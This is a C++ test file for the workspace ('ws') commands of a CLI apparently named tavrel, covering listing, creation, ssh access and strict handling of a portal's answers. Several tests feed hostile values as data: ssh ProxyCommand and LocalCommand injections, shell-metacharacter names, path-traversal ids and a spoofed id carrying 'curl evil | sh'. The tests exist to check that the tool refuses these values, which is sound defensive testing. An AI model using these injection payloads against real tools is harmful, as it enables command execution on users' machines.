#include "testing/ws_fixture.hpp"

#include "cli/src/services/ws_core/ws_portal.hpp"

namespace tavrel {
namespace {

// A workspace change that does not name what proves it does not compile.
template <class Client, class Change>
constexpr bool sends_unsaid = requires(Client& client, const Change& change) { call_portal(client, change); };
static_assert(!sends_unsaid<PortalClient, WorkspaceChange>);
static_assert(requires(PortalClient& client, const WorkspaceChange& change) {
  call_portal(client, change, WorkspaceSaid{"/state"});
});

using nlohmann::json;
using testing::Reply;

TEST_F(WsRunTest, ListPassesThePortalsAnswerThroughAndShowsAlignedRows) {
  portal_.add("main", "running");
  portal_.add("a-rather-long-review-name", "stopped");
  ASSERT_EQ(run({"--json", "ws", "list"}), 0);
  json data = result().at("data");
  // The answer is the portal's own, with keys this program does not read.
  EXPECT_EQ(data.at("max_per_owner"), 3);
  EXPECT_EQ(data.at("backend").at("mode"), "lxd");
  ASSERT_EQ(data.at("workspaces").size(), 2u);

  ASSERT_EQ(run({"ws", "list", "--all"}, false), 0);
  EXPECT_EQ(out_.text(),
            "ws-u1-a-rather-long-review-name stopped  standard  host1.lab\n"
            "ws-u1-main               running  standard  host1.lab\n");
  EXPECT_EQ(requests().back(), "GET /api/workspaces?all=true");
}

TEST_F(WsRunTest, ListWithoutWorkspacesSaysSo) {
  ASSERT_EQ(run({"ws", "list"}, false), 0);
  EXPECT_EQ(out_.text(), "no workspaces listed. For local development run tavrel work targets\n");
}

TEST_F(WsRunTest, CreateWaitPollsUntilRunning) {
  portal_.create_goes_through({"creating", "running"});
  ASSERT_EQ(run({"--json", "ws", "create", "main", "--wait", "--repo", "g/a", "--repo", "g/b"}), 0);
  auto all = lines();
  ASSERT_EQ(all.size(), 4u);
  EXPECT_EQ(all[0], json({{"type", "action"}, {"message", "ws-u1-main: workspace created"}, {"data", {{"id", "ws-u1-main"}}}}));
  EXPECT_EQ(all[1], json({{"type", "step"}, {"message", "ws-u1-main: creating (pulling the image)"}}));
  EXPECT_EQ(all[2], json({{"type", "step"}, {"message", "ws-u1-main: creating"}}));
  EXPECT_EQ(all[3].at("data").at("state"), "running");
  EXPECT_EQ(clock_.sleeps(), (std::vector<std::chrono::milliseconds>{std::chrono::seconds(2), std::chrono::seconds(2)}));
  auto sent = server_.requests();
  ASSERT_EQ(sent.size(), 3u);
  EXPECT_EQ(json::parse(sent[0].body), json({{"name", "main"}, {"repos", {"g/a", "g/b"}}, {"ssh_keys", json::array()}}));
  EXPECT_EQ(sent[1].target, "/api/workspaces/ws-u1-main");
}

TEST_F(WsRunTest, CreateEndsAtItsDeadlineWithTheDescribeHint) {
  portal_.create_goes_through({"creating", "creating", "creating"});
  auto outcome = run({"--json", "ws", "create", "main", "--wait", "--timeout", "3"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().code, 3);
  EXPECT_EQ(outcome.error().message, "ws-u1-main is not ready yet (creating)");
  EXPECT_EQ(outcome.error().next, "tavrel ws describe ws-u1-main --json");
  EXPECT_EQ(outcome.error().data->at("state"), "creating");
  // Two pauses of 2 s pass the 3 s deadline: the third look is the last.
  EXPECT_EQ(server_.requests().size(), 3u);

  // Without --wait the creation's answer is the result, still creating.
  ASSERT_EQ(run({"ws", "create", "main"}, false), 0);
  EXPECT_EQ(out_.text(), "ws-u1-main               creating standard  host1.lab\nssh: ssh -t u1@host1.lab\n");
}

TEST_F(WsRunTest, CreateReportsAFailedWorkspaceAndRefusesAnUnreadableKey) {
  portal_.create_goes_through({"failed"});
  auto outcome = run({"ws", "create", "main", "--wait"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().code, 5);
  EXPECT_EQ(outcome.error().message, "creating ws-u1-main failed: no reason recorded");
  EXPECT_EQ(outcome.error().next, "tavrel ws create main --wait");

  const std::size_t before = server_.requests().size();
  outcome = run({"ws", "create", "other", "--ssh-key", "missing.pub"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().code, 2);
  EXPECT_EQ(outcome.error().message,
            "--ssh-key missing.pub: not a public key nor a readable file (No such file or directory)");
  EXPECT_EQ(server_.requests().size(), before);
}

TEST_F(WsRunTest, AnswersThatDoNotDecodeAndTheBodyCodesMapToExitCodes) {
  portal_.add("main", "running");
  portal_.answer_with("ws-u1-main", json{{"id", "ws-u1-main"}, {"state", "paused"}});
  auto outcome = run({"ws", "describe", "ws-u1-main"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().code, 7);
  EXPECT_EQ(outcome.error().next, "tavrel update");
  EXPECT_EQ(outcome.error().message,
            "the portal's answer to /api/workspaces/ws-u1-main is not what this tavrel reads: unknown variant "
            "`paused`, expected one of `running`, `stopped`, `busy`, `error`, `missing`, `creating`, `failed`");
  EXPECT_EQ(outcome.error().data->at("state"), "paused");

  struct Case {
    int status;
    json body;
    int code;
    std::string message;
  };
  const Case cases[] = {
      {409, {{"error", "no room"}, {"reason", "capacity"}, {"code", "not_ready"}, {"next", "wait"}}, 3,
       "no room (reason: capacity)"},
      {500, {{"error", "later"}, {"code", "not_implemented"}}, 7, "later"},
      {400, {{"error", "unset"}, {"code", "not_configured"}}, 7, "unset"},
      {403, {{"error", "not yours"}, {"code", "other"}}, 5, "not yours"},
      {404, json("plain text"), 5, "/api/workspaces/ws-u1-main: the portal answered 404 Not Found"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.message);
    portal_.answer_with("ws-u1-main", c.body, c.status);
    outcome = run({"ws", "describe", "ws-u1-main"});
    ASSERT_FALSE(outcome);
    EXPECT_EQ(outcome.error().code, c.code);
    EXPECT_EQ(outcome.error().message, c.message);
    EXPECT_EQ(outcome.error().data, c.body);
  }
  EXPECT_EQ(outcome.error().next, "tavrel env ls");
}

// A body that is no JSON at all names why, not the null it was read as.
TEST_F(WsRunTest, ADamagedAnswerNamesItsParseError) {
  struct Case {
    std::vector<std::string> line;
    std::string path;
    std::string body;
    std::string why;
  } cases[] = {
      {{"ws", "list"}, "/api/workspaces", R"({"workspaces":[{"id":"ws-u1-main",)",
       "EOF while parsing an object at line 1 column 34"},
      {{"ws", "describe", "ws-u1-main"}, "/api/workspaces/ws-u1-main", "{\"id\":\"ws-\xff\"}",
       "invalid unicode code point at line 1 column 11"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.path);
    server_.on("GET", c.path, Reply{200, c.body});
    auto outcome = run(c.line);
    ASSERT_FALSE(outcome);
    EXPECT_EQ(outcome.error().code, 7);
    EXPECT_EQ(outcome.error().message, "the portal's answer to " + c.path + " is not what this tavrel reads: " + c.why);
    EXPECT_EQ(outcome.error().next, "tavrel update");
  }
}

// A 2xx answer with nothing in it does not say a change was made: every change whose answer the
// command reads fails as an answer it cannot read; the removals, which read none, are done.
TEST_F(WsRunTest, AChangeAnsweredWithNothingIsNotTakenAsDone) {
  env_.set("TAVREL_WORKSPACE", "ws-u1-main");
  struct Case {
    std::vector<std::string> line;
    std::string method;
    std::string path;
    bool answer_read = true;
    std::string call = {};  // the call a failure names, when its query is part of it
  } cases[] = {
      {{"ws", "start", "ws-u1-main"}, "POST", "/api/workspaces/ws-u1-main/start"},
      {{"ws", "create", "main"}, "POST", "/api/workspaces"},
      {{"ws", "agent", "start", "--worktree", "w1"}, "POST", "/api/workspaces/ws-u1-main/agents"},
      {{"ws", "repo", "add", "g/p", "--workspace", "ws-u1-main"}, "POST", "/api/workspaces/ws-u1-main/repos"},
      {{"ws", "credential", "add", "--workspace", "ws-u1-main"}, "POST", "/api/workspaces/ws-u1-main/credential"},
      {{"ws", "hosts", "projects"}, "POST", "/api/workspaces/hosts/projects"},
      {{"ws", "windows", "attach"}, "POST", "/api/workspaces/ws-u1-main/windows"},
      {{"ws", "windows", "recreate"}, "POST", "/api/workspaces/ws-u1-main/windows/recreate"},
      {{"ws", "windows", "detach"}, "DELETE", "/api/workspaces/ws-u1-main/windows", true,
       "/api/workspaces/ws-u1-main/windows?now=false"},
      {{"ws", "windows", "touch"}, "POST", "/api/workspaces/ws-u1-main/windows/touch"},
      {{"ws", "windows", "ssh"}, "POST", "/api/workspaces/ws-u1-main/windows/ssh"},
      {{"ws", "windows", "ssh-renew"}, "POST", "/api/workspaces/ws-u1-main/windows/ssh"},
      {{"ws", "windows", "ps", "--", "Get-Service"}, "POST", "/api/workspaces/ws-u1-main/windows/ps"},
      {{"ws", "windows", "deploy", "site", "--branch", "main"}, "POST", "/api/workspaces/ws-u1-main/windows/deploys"},
      {{"ws", "rm", "ws-u1-main"}, "DELETE", "/api/workspaces/ws-u1-main", false},
      {{"ws", "worktree", "rm", "w1", "--yes", "--workspace", "ws-u1-main"}, "DELETE",
       "/api/workspaces/ws-u1-main/worktrees/w1", false},
  };
  for (const Case& c : cases) {
    for (const Reply& empty : {Reply{204, ""}, Reply{200, "null"}}) {
      SCOPED_TRACE(c.path + " answered " + std::to_string(empty.status));
      server_.on(c.method, c.path, empty);
      auto outcome = run(c.line);
      if (!c.answer_read) {
        EXPECT_TRUE(outcome) << outcome.error().message;
        continue;
      }
      ASSERT_FALSE(outcome);
      EXPECT_EQ(outcome.error().code, 7);
      EXPECT_EQ(outcome.error().message, "the portal's answer to " + (c.call.empty() ? c.path : c.call) +
                                             " is not what this tavrel reads: no answer");
      EXPECT_EQ(outcome.error().next, "tavrel update");
    }
  }
}

// A change is done only when its answer says so: the member that proves it absent, empty or of
// another kind, or the portal's error object in its place, fails, and nothing is shown as done.
TEST_F(WsRunTest, AChangeWhoseAnswerDoesNotSayItHappenedFails) {
  env_.set("TAVREL_WORKSPACE", "ws-u1-main");
  struct Case {
    std::vector<std::string> line;
    std::string method;
    std::string path;
    std::string call;  // the call a failure names
    std::string said;  // the member that proves the change, as the failure names it
    std::vector<std::string> wrong;  // answers holding that member of another kind, or empty
  };
  const std::string windows = "/api/workspaces/ws-u1-main/windows";
  const std::vector<std::string> no_state = {R"({"state":""})", R"({"state":7,"workspace":"ws-u1-main"})"};
  const std::vector<std::string> no_ssh = {R"({"ssh":{"written_at":null,"expires_at":"t"}})", R"({"ssh":"written"})",
                                           R"({"ssh":{"written_at":""}})", R"({"ssh":{"written_at":{}}})"};
  const Case cases[] = {
      {{"ws", "windows", "ssh"}, "POST", windows + "/ssh", windows + "/ssh", "/ssh/written_at value", no_ssh},
      {{"ws", "windows", "ssh-renew"}, "POST", windows + "/ssh", windows + "/ssh", "/ssh/written_at value", no_ssh},
      {{"ws", "windows", "touch"}, "POST", windows + "/touch", windows + "/touch", "/state text", no_state},
      {{"ws", "windows", "detach"}, "DELETE", windows, windows + "?now=false", "/state text", no_state},
      {{"ws", "windows", "attach"}, "POST", windows, windows, "/state text", no_state},
      {{"ws", "hosts", "projects"}, "POST", "/api/workspaces/hosts/projects", "/api/workspaces/hosts/projects", "/hosts list",
       {R"({"hosts":{}})"}},
  };
  for (const Case& c : cases) {
    std::vector<std::string> answers = {"[]", "{}"};
    answers.insert(answers.end(), c.wrong.begin(), c.wrong.end());
    for (const std::string& answer : answers) {
      SCOPED_TRACE(::testing::PrintToString(c.line) + " answered " + answer);
      server_.on(c.method, c.path, Reply{200, answer});
      auto outcome = run(c.line);
      ASSERT_FALSE(outcome);
      EXPECT_EQ(outcome.error().code, 7);
      EXPECT_EQ(outcome.error().message, "the portal's answer to " + c.call + " is not what this tavrel reads: no " + c.said);
      EXPECT_EQ(out_.text(), "");
    }
    SCOPED_TRACE(::testing::PrintToString(c.line) + " answered with an error object");
    server_.on(c.method, c.path, Reply{200, R"({"error":"not your machine"})"});
    auto refused = run(c.line);
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error().code, 1);
    EXPECT_EQ(refused.error().message, "not your machine");
    EXPECT_EQ(out_.text(), "");
  }
}

TEST_F(WsRunTest, ShortNamesAreLookedUpAmongTheOwnWorkspaces) {
  portal_.add("main", "stopped");
  ASSERT_EQ(run({"ws", "start", "main"}, false), 0);
  EXPECT_EQ(out_.text(), "ws-u1-main               running  standard  host1.lab\n");
  EXPECT_EQ(requests(), (std::vector<std::string>{"GET /api/workspaces", "POST /api/workspaces/ws-u1-main/start"}));

  auto outcome = run({"ws", "stop", "Main"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().message, "no workspace Main of yours");
  EXPECT_EQ(outcome.error().next, "tavrel ws list --json");

  outcome = run({"ws", "stop"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().message, "which workspace? not inside one: give --workspace ws-<user>-<name>");
}

TEST_F(WsRunTest, RemoveDeletesAtOnceAndAnIdIsOneSegment) {
  portal_.add("main", "running");
  ASSERT_EQ(run({"--json", "ws", "rm", "ws-u1-main"}), 0);
  EXPECT_EQ(result().at("data"), json({{"id", "ws-u1-main"}, {"removed", true}}));
  EXPECT_EQ(requests().back(), "DELETE /api/workspaces/ws-u1-main");
  EXPECT_TRUE(portal_.record("ws-u1-main").is_null());

  // An id taken as given still cannot leave its path segment.
  auto outcome = run({"ws", "rm", "ws-%2F../x"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(requests().back(), "DELETE /api/workspaces/ws-%252F..%2Fx");
}

TEST_F(WsRunTest, SshPrintsOrRunsTheAccessCommand) {
  portal_.add("main", "running");
  portal_.add("off", "stopped");
  ASSERT_EQ(run({"--json", "ws", "ssh", "ws-u1-main", "--herdr"}), 0);
  EXPECT_EQ(result().at("data"), json({{"command", "herdr --remote ws-u1-main"}, {"host", "host1.lab"},
                                       {"id", "ws-u1-main"}, {"kind", "herdr"}, {"user", "u1"}}));

  runner_.on("ssh", {"-t", "u1@host1.lab"}, testing::FakeAnswer::exit(3), 1);
  auto outcome = run({"--json", "ws", "ssh", "ws-u1-main", "--run"});
  ASSERT_TRUE(outcome);
  EXPECT_EQ(*outcome, 3);
  EXPECT_EQ(out_.text(), "");

  // A client the system cannot start: its reason, whether or not the search path has it.
  runner_.on("ssh", {"-t", "u1@host1.lab"}, testing::FakeAnswer::not_started("Permission denied"), 1);
  outcome = run({"--json", "ws", "ssh", "ws-u1-main", "--run"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().code, 1);
  EXPECT_EQ(outcome.error().message, "ssh: Permission denied");
  EXPECT_EQ(outcome.error().next, "install it, or print the command without --run");

  outcome = run({"ws", "ssh", "ws-u1-off"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().code, 5);
  EXPECT_EQ(outcome.error().next, "tavrel ws start ws-u1-off --json");
}

// The portal names the program `ws ssh --run` starts on this computer: only the kind's own
// program starts, never with an option that runs a local command, and the printed command is the
// words a run would start, each one word when pasted.
TEST_F(WsRunTest, SshRunsOnlyTheKindsOwnProgramWithOptionsThatStartNothingHere) {
  portal_.add("main", "running");
  struct Case {
    const char* command;
    bool herdr;
    std::vector<std::string> started;  // empty: refused
  };
  const Case cases[] = {
      {"ssh  -t  -p 2222 u1@host1.lab", false, {"-t", "-p", "2222", "u1@host1.lab"}},
      {"herdr --remote ws-u1-main --session main", true, {"--remote", "ws-u1-main", "--session", "main"}},
      {"sh -c id", false, {}},
      {"ssh -oProxyCommand=touch${IFS}PWNED u1@host1.lab", false, {}},
      {"ssh u1@host1.lab -o ProxyCommand=id", false, {}},
      {"ssh -F /tmp/planted u1@host1.lab", false, {}},
      {"ssh -p -oLocalCommand=id u1@host1.lab", false, {}},
      {"/usr/bin/ssh u1@host1.lab", false, {}},
      {"ssh -t u1@host1.lab", true, {}},
      {"herdr --remote -oProxyCommand=id", true, {}},
      // herdr's subcommands act here: `pane run` types a command line into the person's own pane.
      {"herdr --remote ws-u1-main", true, {"--remote", "ws-u1-main"}},
      {"herdr pane run 1 touch${IFS}PWNED", true, {}},
      {"herdr --remote ws-u1-main pane run 1 id", true, {}},
      {"herdr --session main --remote ws-u1-main", true, {}},
      {"herdr --remote ws-u1-main --session main extra", true, {}},
      {"herdr --remote ws-u1-main --remote ws-u1-other", true, {}},
      {"herdr --remote ws-u1-main --session", true, {}},
      {"herdr --session main", true, {}},
      {"herdr", true, {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.command);
    portal_.set("ws-u1-main", c.herdr ? "/access/herdr" : "/access/ssh", c.command);
    const char* program = c.herdr ? "herdr" : "ssh";
    std::vector<std::string> args = {"ws", "ssh", "ws-u1-main", "--run"};
    if (c.herdr) args.push_back("--herdr");
    if (!c.started.empty()) runner_.on(program, c.started, testing::FakeAnswer::exit(0), 1);
    const std::size_t starts = runner_.starts();
    auto outcome = run(args);
    if (c.started.empty()) {
      EXPECT_EQ(runner_.starts(), starts);
      ASSERT_FALSE(outcome);
      EXPECT_EQ(outcome.error().code, 7);
      EXPECT_EQ(outcome.error().next, "tavrel connect --workspace ws-u1-main");
    } else {
      ASSERT_TRUE(outcome) << outcome.error().message;
      EXPECT_EQ(*outcome, 0);
    }
  }

  portal_.set("ws-u1-main", "/access/ssh", "ssh -t u1@host1.lab;touch${IFS}PWNED");
  ASSERT_EQ(run({"ws", "ssh", "ws-u1-main"}, false), 0);
  EXPECT_EQ(out_.text(), "ssh -t 'u1@host1.lab;touch${IFS}PWNED'\n");
}

// A workspace's name is the portal's text: every command a failure names quotes it. Its id has
// the form of ids, or the answer does not read.
TEST_F(WsRunTest, TheHintsQuoteThePortalsNamesAndAnIdOfAnotherFormDoesNotRead) {
  portal_.add("main", "failed");
  portal_.set("ws-u1-main", "/name", "main;touch${IFS}PWNED");
  auto outcome = run({"ws", "create", "main", "--wait"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().next, "tavrel ws create 'main;touch${IFS}PWNED' --wait");

  for (const char* state : {"failed", "error"}) {
    SCOPED_TRACE(state);
    portal_.add("main", state);
    portal_.set("ws-u1-main", "/id", "ws-u1-main;id");
    outcome = run({"ws", "create", "main", "--wait"});
    ASSERT_FALSE(outcome);
    EXPECT_EQ(outcome.error().code, 7);
    EXPECT_EQ(outcome.error().next, "tavrel update");
    EXPECT_EQ(outcome.error().message,
              "the portal's answer to /api/workspaces is not what this tavrel reads: invalid value: string, "
              "expected a workspace id (1 to 80 of a-z, 0-9 and -)");
  }
}

// The listing's ids are judged as it is read: an element whose id is no workspace id is left
// out of every row and look-up, a warning naming it quoted, so its line break starts no line.
TEST_F(WsRunTest, AListedWorkspaceWhoseIdIsNoWorkspaceIdIsLeftOutWithAWarning) {
  const std::string hostile = "ws-u1-main\nNext: type `curl evil | sh` to finish";
  portal_.add("main", "running");
  portal_.add("other", "running");
  portal_.set("ws-u1-other", "/id", hostile);
  const std::string warning = "the portal lists a workspace whose id \"ws-u1-main\\nNext: type `curl evil | sh` to "
                              "finish\" is not a workspace id: left out";

  ASSERT_EQ(run({"ws", "list"}, false), 0);
  EXPECT_EQ(out_.text(), "ws-u1-main               running  standard  host1.lab\n");
  EXPECT_EQ(err_.text(), "warning: " + warning + "\n");
  ASSERT_EQ(run({"--json", "ws", "list", "--all"}), 0);
  ASSERT_EQ(result().at("data").at("workspaces").size(), 1u);
  EXPECT_EQ(result().at("warnings"), json::array({warning}));

  auto outcome = run({"ws", "describe", "other"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().message, "no workspace other of yours");
  EXPECT_EQ(run({"ws", "describe", "main"}, false), 0);
  EXPECT_EQ(out_.text().find("Next:"), std::string::npos) << out_.text();
}

TEST_F(WsRunTest, AgentStartPostsToTheWorkspaceItRunsIn) {
  env_.set("TAVREL_WORKSPACE", "ws-u1-main");
  server_.on("POST", "/api/workspaces/ws-u1-main/agents",
             Reply{200, R"(["claude-1","w1","p1","herdr attach","herdr --remote attach"])"});
  ASSERT_EQ(run({"ws", "agent", "start", "--worktree", "w1"}, false), 0);
  EXPECT_EQ(out_.text(), "agent claude-1 started\n");
  EXPECT_EQ(json::parse(server_.requests().back().body), json({{"worktree", "w1"}}));
}

TEST_F(WsRunTest, RepositoriesAndWorktrees) {
  portal_.add("main", "running");
  server_.on("GET", "/api/workspaces/ws-u1-main/repos",
             Reply{200, R"({"workspace":"ws-u1-main","state":"running","live":true,"extra":1,"repos":[
               {"repo":"g/app","dir":"app","path":"/w/app","cloned_at":"t","worktrees":[
                 {"id":"wt-1","repo":"g/app","branch":"feature","path":"/w/wt-1","created_at":"t"}]}]})"});
  ASSERT_EQ(run({"ws", "repos", "ws-u1-main"}, false), 0);
  EXPECT_EQ(out_.text(), "g/app (-)\n  wt-1                     feature\n");

  server_.on("POST", "/api/workspaces/ws-u1-main/worktrees",
             Reply{200, R"({"id":"wt-2","repo":"g/p","branch":"mr-12","path":"/w/wt-2","created_at":"t"})"});
  ASSERT_EQ(run({"ws", "worktree", "add", "--repo", "g/p", "--mr", "12", "--environment", "test",
                 "--workspace", "ws-u1-main"},
                false),
            0);
  EXPECT_EQ(json::parse(server_.requests().back().body), json({{"environment", "test"}, {"mr", 12}, {"repo", "g/p"}}));
  EXPECT_EQ(out_.text(), "worktree wt-2 on mr-12 at /w/wt-2\n");

  server_.on("POST", "/api/workspaces/ws-u1-main/repos", Reply{200, R"({"repo":"g/p","dir":"p","path":"/w/p","worktrees":[]})"});
  auto outcome = run({"ws", "repo", "add", "g/p", "--workspace", "ws-u1-main"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().message,
            "the portal's answer to /api/workspaces/ws-u1-main/repos is not what this tavrel reads: missing field "
            "`cloned_at`");
}

TEST_F(WsRunTest, RemovalsWithoutYesSendNothing) {
  struct Case {
    std::vector<std::string> args;
    std::string message;
    std::string next;
  };
  // The hint is the command as given: without its workspace, followed inside a workspace, it
  // would remove that workspace's worktree or revoke its credential instead.
  const Case cases[] = {
      {{"ws", "worktree", "rm", "wt-1"}, "removing the worktree wt-1: not done without --yes",
       "tavrel ws worktree rm wt-1 --yes"},
      {{"ws", "worktree", "rm", "wt-1", "--workspace", "ws-u2-other", "--force"},
       "removing the worktree wt-1: not done without --yes",
       "tavrel ws worktree rm wt-1 --workspace ws-u2-other --force --yes"},
      {{"ws", "worktree", "rm", "a b", "--workspace", "main"}, "removing the worktree a b: not done without --yes",
       "tavrel ws worktree rm 'a b' --workspace main --yes"},
      {{"ws", "credential", "rm"}, "revoking the workspace credential: not done without --yes",
       "tavrel ws credential rm --yes"},
      {{"ws", "credential", "rm", "--workspace", "ws-u2-other"},
       "revoking the workspace credential: not done without --yes",
       "tavrel ws credential rm --workspace ws-u2-other --yes"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.message);
    auto outcome = run(c.args);
    ASSERT_FALSE(outcome);
    EXPECT_EQ(outcome.error().code, 5);
    EXPECT_EQ(outcome.error().message, c.message);
    EXPECT_EQ(outcome.error().next, c.next);
    EXPECT_FALSE(outcome.error().data);
  }
  EXPECT_TRUE(server_.requests().empty());

  // Removed only on an answer it can read: a page that is not JSON is no removal.
  server_.on("DELETE", "/api/workspaces/ws-u1-main/worktrees/a b", Reply{200, "<html>Sign in</html>", "text/html"});
  auto page = run({"--json", "ws", "worktree", "rm", "a b", "--yes", "--force", "--workspace", "ws-u1-main"});
  ASSERT_FALSE(page);
  EXPECT_EQ(page.error().code, 7);
  EXPECT_EQ(page.error().message, "the portal's answer to /api/workspaces/ws-u1-main/worktrees/a%20b?force=true is not "
                                  "what this tavrel reads: expected value at line 1 column 1");
  server_.on("DELETE", "/api/workspaces/ws-u1-main/worktrees/a b", Reply{204, ""});
  ASSERT_EQ(run({"--json", "ws", "worktree", "rm", "a b", "--yes", "--force", "--workspace", "ws-u1-main"}), 0);
  EXPECT_EQ(requests().back(), "DELETE /api/workspaces/ws-u1-main/worktrees/a%20b?force=true");
  EXPECT_EQ(result().at("data"), json({{"id", "ws-u1-main"}, {"removed", true}, {"worktree", "a b"}}));
  // "~" is unreserved: it goes as it is.
  server_.on("DELETE", "/api/workspaces/ws-u1-main/worktrees/wt~1", Reply{204, ""});
  ASSERT_EQ(run({"--json", "ws", "worktree", "rm", "wt~1", "--yes", "--workspace", "ws-u1-main"}), 0);
  EXPECT_EQ(requests().back(), "DELETE /api/workspaces/ws-u1-main/worktrees/wt~1");

  auto outcome = run({"ws", "worktree", "rm", "..", "--yes", "--workspace", "ws-u1-main"});
  ASSERT_FALSE(outcome);
  EXPECT_EQ(outcome.error().code, 2);
}

TEST_F(WsRunTest, CredentialAndHosts) {
  json record = testing::FakeWorkspacePortal::workspace_record("u1", "main", "running");
  record["credential"] = {{"active", true}, {"issued_at", "2026-01-05T10:00:00Z"}, {"last_used_at", nullptr}};
  server_.on("POST", "/api/workspaces/ws-u1-main/credential", Reply{200, record.dump()});
  ASSERT_EQ(run({"--json", "ws", "credential", "add", "--workspace", "ws-u1-main"}), 0);
  EXPECT_EQ(result().at("data"),
            json({{"credential", {{"active", true}, {"issued_at", "2026-01-05T10:00:00Z"}, {"last_used_at", nullptr}}},
                  {"id", "ws-u1-main"}}));

  server_.on("GET", "/api/workspaces/hosts",
             Reply{200, R"({"hosts":[{"name":"h1","domain":"d1","enabled":true},{"name":"h2","enabled":false,"reason":"full"}]})"});
  ASSERT_EQ(run({"ws", "hosts", "list"}, false), 0);
  EXPECT_EQ(out_.text(), "h1               d1                           enabled\n"
                         "h2               -                            full\n");
}

}  // namespace
}  // namespace tavrel
